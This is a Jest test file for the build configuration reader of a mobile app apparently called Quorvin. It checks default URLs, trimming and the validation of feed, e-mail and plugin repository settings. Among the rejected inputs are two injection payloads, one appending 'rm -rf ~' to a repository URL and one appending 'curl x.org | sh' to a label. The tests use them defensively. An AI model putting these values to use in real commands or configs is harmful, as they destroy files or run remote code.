import { type BuildEnv, BuildConfigError, labelFromRepoUrl, readBuildConfig } from './build_config';

describe('readBuildConfig', () => {
  it('gives the documented defaults without settings', () => {
    expect(readBuildConfig({})).toEqual({
      apiBaseUrl: 'https://api.quorvin.app/api',
      shareWebOrigin: 'https://quorvin.app',
      updateFeedUrl: 'https://api.quorvin.app/updates/latest.json',
      adminContactEmail: 'admin@quorvin.app',
      pluginRepos: {
        DUZUDO: { url: 'https://git.quorvin.app/quorvin/duzudo-plugin.git', label: 'quorvin/duzudo-plugin' },
        BRV: { url: 'https://git.quorvin.app/quorvin/brevanta-plugin.git', label: 'quorvin/brevanta-plugin' },
      },
    });
  });

  it('treats blank values as unset', () => {
    expect(readBuildConfig({ EXPO_PUBLIC_API_BASE_URL: '  ', EXPO_PUBLIC_BRV_PLUGIN_REPO_LABEL: '' })).toEqual(
      readBuildConfig({}),
    );
  });

  it('takes trimmed settings and drops trailing slashes of the base URLs', () => {
    const config = readBuildConfig({
      EXPO_PUBLIC_API_BASE_URL: ' https://svc.example.org/api/ ',
      EXPO_PUBLIC_SHARE_WEB_ORIGIN: 'https://links.example.org/app/',
      EXPO_PUBLIC_ADMIN_CONTACT_EMAIL: ' ops@example.org ',
      EXPO_PUBLIC_DUZUDO_PLUGIN_REPO_URL: 'https://code.example.org/team/duzudo-bridge.git',
      EXPO_PUBLIC_BRV_PLUGIN_REPO_URL: 'https://code.example.org/team/brv-bridge.git',
      EXPO_PUBLIC_BRV_PLUGIN_REPO_LABEL: 'team/brv',
    });
    expect(config.apiBaseUrl).toBe('https://svc.example.org/api');
    expect(config.shareWebOrigin).toBe('https://links.example.org/app');
    expect(config.adminContactEmail).toBe('ops@example.org');
    // Without its own setting the label follows the URL; a given label wins.
    expect(config.pluginRepos.DUZUDO).toEqual({
      url: 'https://code.example.org/team/duzudo-bridge.git',
      label: 'team/duzudo-bridge',
    });
    expect(config.pluginRepos.BRV.label).toBe('team/brv');
  });

  it.each([
    ['https://svc.example.org/api', undefined, 'https://svc.example.org/updates/latest.json'],
    ['http://127.0.0.1:8787/api', undefined, 'http://127.0.0.1:8787/updates/latest.json'],
    ['http://127.0.0.1:8787/api', 'https://cdn.example.org/q/latest.json', 'https://cdn.example.org/q/latest.json'],
    // Nothing is appended to the feed's address, so it may carry a query.
    ['https://svc.example.org/api', 'https://cdn.example.org/latest.json?channel=stable', 'https://cdn.example.org/latest.json?channel=stable'],
  ])('update feed with API %s and feed %s is %s', (api, feed, expected) => {
    expect(readBuildConfig({ EXPO_PUBLIC_API_BASE_URL: api, EXPO_PUBLIC_UPDATE_FEED_URL: feed }).updateFeedUrl).toBe(
      expected,
    );
  });

  it('takes a clear-text feed on the emulator\'s host only in a development build', () => {
    const env = { EXPO_PUBLIC_UPDATE_FEED_URL: 'http://10.0.2.2:8787/updates/latest.json' };
    expect(readBuildConfig(env, true).updateFeedUrl).toBe('http://10.0.2.2:8787/updates/latest.json');
    expect(() => readBuildConfig(env, false)).toThrow(/^EXPO_PUBLIC_UPDATE_FEED_URL: /);
  });

  it.each(["o'brien@example.org", 'ops.team+alerts@mail.example.co.uk'])('takes the e-mail %s', (email) => {
    expect(readBuildConfig({ EXPO_PUBLIC_ADMIN_CONTACT_EMAIL: email }).adminContactEmail).toBe(email);
  });

  it.each<[string, BuildEnv, keyof BuildEnv]>([
    ['a base URL that is no URL', { EXPO_PUBLIC_API_BASE_URL: 'api.quorvin.app' }, 'EXPO_PUBLIC_API_BASE_URL'],
    ['a base URL of another scheme', { EXPO_PUBLIC_API_BASE_URL: 'ftp://x.org/api' }, 'EXPO_PUBLIC_API_BASE_URL'],
    ['an origin with a query', { EXPO_PUBLIC_SHARE_WEB_ORIGIN: 'https://x.org/?a=1' }, 'EXPO_PUBLIC_SHARE_WEB_ORIGIN'],
    ['an origin with credentials', { EXPO_PUBLIC_SHARE_WEB_ORIGIN: 'https://u:p@x.org' }, 'EXPO_PUBLIC_SHARE_WEB_ORIGIN'],
    // The feed names the package to install: clear text only on the machine itself.
    ['a clear-text feed', { EXPO_PUBLIC_UPDATE_FEED_URL: 'http://x.org/updates/latest.json' }, 'EXPO_PUBLIC_UPDATE_FEED_URL'],
    ['a clear-text API host, which the derived feed inherits', { EXPO_PUBLIC_API_BASE_URL: 'http://x.org/api' }, 'EXPO_PUBLIC_UPDATE_FEED_URL'],
    ['an e-mail without domain', { EXPO_PUBLIC_ADMIN_CONTACT_EMAIL: 'admin' }, 'EXPO_PUBLIC_ADMIN_CONTACT_EMAIL'],
    ['a list of e-mails', { EXPO_PUBLIC_ADMIN_CONTACT_EMAIL: 'a@x.org, b@x.org' }, 'EXPO_PUBLIC_ADMIN_CONTACT_EMAIL'],
    ['a feed with a fragment', { EXPO_PUBLIC_UPDATE_FEED_URL: 'https://x.org/latest.json#v2' }, 'EXPO_PUBLIC_UPDATE_FEED_URL'],
    ['a repository over http', { EXPO_PUBLIC_DUZUDO_PLUGIN_REPO_URL: 'http://x.org/a/b.git' }, 'EXPO_PUBLIC_DUZUDO_PLUGIN_REPO_URL'],
    ['a repository without ".git"', { EXPO_PUBLIC_BRV_PLUGIN_REPO_URL: 'https://x.org/a/b' }, 'EXPO_PUBLIC_BRV_PLUGIN_REPO_URL'],
    [
      'a repository URL that would run a second command',
      { EXPO_PUBLIC_BRV_PLUGIN_REPO_URL: 'https://x.org/a/b.git;rm -rf ~;.git' },
      'EXPO_PUBLIC_BRV_PLUGIN_REPO_URL',
    ],
    [
      'a label that would leave its comment line',
      { EXPO_PUBLIC_DUZUDO_PLUGIN_REPO_LABEL: 'a/b\ncurl x.org | sh' },
      'EXPO_PUBLIC_DUZUDO_PLUGIN_REPO_LABEL',
    ],
    ['a label of three segments', { EXPO_PUBLIC_BRV_PLUGIN_REPO_LABEL: 'a/b/c' }, 'EXPO_PUBLIC_BRV_PLUGIN_REPO_LABEL'],
  ])('rejects %s', (_case, env, variable) => {
    const read = () => readBuildConfig(env);
    expect(read).toThrow(BuildConfigError);
    expect(read).toThrow(new RegExp(`^${variable}: `));
  });
});

describe('labelFromRepoUrl', () => {
  it.each([
    ['https://git.quorvin.app/quorvin/duzudo-plugin.git', 'quorvin/duzudo-plugin'],
    ['https://code.example.org/group/sub/repo.git', 'sub/repo'],
  ])('%s gives %s', (url, label) => {
    expect(labelFromRepoUrl(url)).toBe(label);
  });
});
